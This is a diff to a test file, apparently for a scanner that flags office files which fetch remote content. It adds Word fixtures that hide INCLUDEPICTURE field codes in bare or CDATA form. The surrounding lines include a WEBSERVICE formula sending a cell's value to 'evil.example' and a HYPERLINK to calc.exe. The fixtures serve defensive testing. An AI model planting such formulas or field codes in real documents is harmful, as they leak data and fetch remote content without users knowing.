@@ -463,6 +463,8 @@ test('an office document that fetches something, or leads to a private code, is 
       'Field.docx',
       zip({ 'word/a.xml': '<w:instrText>INCL</w:instrText><w:instrText>UDEPICTURE</w:instrText>' }),
     ],
+    ['Bare.docx', zip({ 'word/a.xml': '<instrText>INCLUDEPICTURE</instrText>' })],
+    ['Cdata.docx', zip({ 'word/a.xml': '<w-x:instrText><![CDATA[INCLUDEPICTURE]]></w-x:instrText>' })],
     ['Calc.xlsx', zip({ 'xl/one.xml': '<f>HYPERLINK("calc.exe")</f>' })],
     ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
@@ -510,6 +512,8 @@ test('an office document that fetches something, or leads to a private code, is 
     'Tea.xpi',
     'Run.docx',
     'Field.docx',
+    'Bare.docx',
+    'Cdata.docx',
     'Leaf.docx',
     'Search.docx',
     'Calc.odt',
